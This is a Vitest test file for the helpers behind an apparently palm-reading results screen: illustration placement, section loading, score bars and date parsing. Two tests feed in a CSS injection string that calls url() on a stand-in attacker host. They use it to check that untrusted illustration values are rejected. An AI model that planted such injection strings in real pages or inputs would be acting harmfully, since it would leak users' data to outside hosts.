/*
 * Checks the pure functions behind the results screen: how pictures spread over a section's texts,
 * how a reading fills the section table, when a score bar shows and how a date is read. The inputs
 * are small hand-made lists and one cast reading, so no Angular test bed is needed. The loading
 * tests take a fresh table from readingSections each time, because loadSections changes it in
 * place.
 */
import { describe, expect, it } from 'vitest';
import type { Reading, ReadingContentItem } from '../remote/api-records';
import {
  ILLUSTRATIONS,
  SECTION_NAMES,
  blockHasBar,
  isIllustration,
  loadSections,
  placeIllustrations,
  readingDate,
  readingSections,
  sectionScoreBar,
} from './reading-sections';

/**
 * Builds items without an illustration, so whatever marks turns up later was put there by the code
 * under test.
 */
const items = (count: number): ReadingContentItem[] =>
  Array.from({ length: count }, (_, i) => ({ text: `p${i}`, in_intro: i % 2 === 0 }));

/**
 * Reduces a list to its index and picture pairs; unmarked items drop out, so an expected {} means
 * that no item carries a picture.
 */
const marks = (list: ReadingContentItem[]) =>
  Object.fromEntries(list.flatMap((item, i) => (item.illustration ? [[i, item.illustration]] : [])));

const OVERVIEW = ['hand', 'air', 'earth', 'fire', 'water'];

// Index 1 gets the first picture, and picture g goes to floor(step * g + 0.5) + 1 with step = (m -
// 1) / n. Eight items and five pictures give step 1.4 and indexes 1, 2, 4, 5, 7. With three items
// step is 0.4: air overwrites hand at 1, fire overwrites earth at 2, and water's index 3 is past
// the end.
describe('placeIllustrations', () => {
  it.each([
    { title: 'one item gets none', count: 1, pictures: OVERVIEW, expected: {} },
    { title: 'no items get none', count: 0, pictures: OVERVIEW, expected: {} },
    {
      title: 'three items: later pictures replace earlier',
      count: 3,
      pictures: OVERVIEW,
      expected: { 1: 'air', 2: 'fire' },
    },
    {
      title: 'eight items of the overview',
      count: 8,
      pictures: OVERVIEW,
      expected: { 1: 'hand', 2: 'air', 4: 'earth', 5: 'fire', 7: 'water' },
    },
    {
      title: 'love with six items',
      count: 6,
      pictures: ['heart-line', 'venus'],
      expected: { 1: 'heart-line', 4: 'venus' },
    },
    { title: 'no pictures, no marks', count: 5, pictures: [], expected: {} },
  ])('$title', ({ count, pictures, expected }) => {
    expect(marks(placeIllustrations(items(count), pictures))).toEqual(expected);
  });

  it('drops marks the items brought along, in sections with pictures and without', () => {
    // A text that is no picture name; placeIllustrations deletes it from the copies before
    // placing, even where it returns early for a section without pictures.
    const hostile = 'hand.svg) , url(http://attacker.example/leak?';
    const brought = items(3).map((item) => ({ ...item, illustration: hostile }));
    expect(marks(placeIllustrations(brought, ['heart-line', 'venus']))).toEqual({ 1: 'heart-line', 2: 'venus' });
    expect(marks(placeIllustrations(brought, []))).toEqual({});
  });

  it('knows every picture of the section table and nothing else', () => {
    const sections = readingSections();
    const used = new Set(SECTION_NAMES.flatMap((name) => sections[name].illustrations));
    // Comparing sorted sets works both ways: a picture used by a section but missing from
    // ILLUSTRATIONS fails, and so does a listed picture that no section uses.
    expect([...used].sort()).toEqual([...ILLUSTRATIONS].sort());
    expect(['hand', 'moon'].every(isIllustration)).toBe(true);
    const strangers = ['hand.svg) , url(http://attacker.example/leak?', '../logo', 'HAND', '', 42, null, {}];
    expect(strangers.filter(isIllustration)).toEqual([]);
  });

  // The marks go on shallow copies, so the same reading can be loaded again without old marks. The
  // names 'a' and 'b' pass because placing does not check them against ILLUSTRATIONS.
  it('leaves the reading itself unmarked', () => {
    const list = items(4);
    placeIllustrations(list, ['a', 'b']);
    expect(list.some((item) => item.illustration)).toBe(false);
  });
});

describe('loadSections', () => {
  // Health is 0 and success null on purpose, as both are present scores that a truthiness test
  // would lose. The reading has no intro_score or intro2_score.
  const reading = {
    created_at: '2026-01-31T18:05:09Z',
    contents: { intro: items(2), I: items(8), L: items(6), H: items(3), S: items(4), C: items(1) },
    love_score: 73,
    health_score: 0,
    success_score: null,
    career_score: 55,
  } as Reading;

  it('fills every section, scores only where the reading has them, and the blocks in overview order', () => {
    const sections = readingSections();
    loadSections(sections, reading);
    expect(sections.love.score).toBe(73);
    expect(sections.health.score).toBe(0);
    expect(sections.success.score).toBeNull();
    // The key itself must be gone, which toBeUndefined could not tell from a key holding
    // undefined.
    expect('score' in sections.intro).toBe(false);
    expect('score' in sections.intro2).toBe(false);
    expect(marks(sections.love.content)).toEqual({ 1: 'heart-line', 4: 'venus' });
    expect(marks(sections.intro.content)).toEqual({});
    expect(sections.intro2.blocks.map((b) => [b.key, b.name, b.score])).toEqual([
      ['health', 'Fitness and Health', 0],
      ['career', 'Career and Money', 55],
      ['success', 'Success and Happiness', null],
      ['love', 'Love and Relationships', 73],
    ]);
  });

  // The spread gives a changed copy, so the shared reading stays as it was for other tests.
  it('a missing content key gives no texts, and an introductory score shows when present', () => {
    const sections = readingSections();
    const partial = { ...reading, intro_score: 10, contents: { ...reading.contents, S: undefined } };
    loadSections(sections, partial as unknown as Reading);
    expect(sections.success.content).toEqual([]);
    expect(sections.intro.score).toBe(10);
  });
});

// Zero and null both count as present for the section's own bar but hide the bar in a summary
// block.
describe('score bars', () => {
  it.each([
    { title: 'absent: no bar anywhere', section: {}, bar: null, block: false },
    {
      title: '0: an empty bar without a number, none in the block',
      section: { score: 0 },
      bar: { ghost: false, showValue: false },
      block: false,
    },
    {
      title: 'null: a ghost bar without a number, none in the block',
      section: { score: null },
      bar: { ghost: true, showValue: false },
      block: false,
    },
    {
      title: 'a value: a bar with its number, also in the block',
      section: { score: 73 },
      bar: { ghost: false, showValue: true },
      block: true,
    },
  ])('$title', ({ section, bar, block }) => {
    expect(sectionScoreBar(section)).toEqual(bar);
    expect(blockHasBar(section)).toBe(block);
  });
});

describe('readingDate', () => {
  // Takes the month as 1 to 12 and builds the instant in the machine's own time zone, so the
  // local-time rows hold wherever the tests run.
  const local = (y: number, m: number, d: number, h = 0, min = 0, s = 0) => new Date(y, m - 1, d, h, min, s).getTime();

  it.each([
    ['the server form, local time', '2025-06-01 10:00:00', local(2025, 6, 1, 10)],
    ['ISO with a zone', '2026-01-31T18:05:09Z', Date.UTC(2026, 0, 31, 18, 5, 9)],
    ['ISO without a zone, local time', '2026-01-31T18:05:09', local(2026, 1, 31, 18, 5, 9)],
    ['a date alone, local midnight', '2025-06-01', local(2025, 6, 1)],
    ['milliseconds', 1748772000000, 1748772000000],
    ['milliseconds as text', '1748772000000', 1748772000000],
  ])('reads %s', (_name, value, expected) => {
    expect(readingDate(value)?.getTime()).toBe(expected);
  });

  // '2025-02-30' rolls over to March, and the changed month gives it away. 1e20 and the year
  // 300000 lie beyond the range of a Date, whose time then becomes NaN.
  it.each([
    ['a word', 'x'],
    ['an empty text', ''],
    ['blanks', '   '],
    ['no real day', '2025-02-30'],
    ['out of range', 1e20],
    ['a year out of range', '300000-01-01'],
    ['not finite', Number.NaN],
    ['null', null],
    ['an object', { date: '2025-06-01' }],
    ['a list', ['2025-06-01']],
  ])('gives nothing for %s', (_name, value) => {
    expect(readingDate(value)).toBeNull();
  });
});
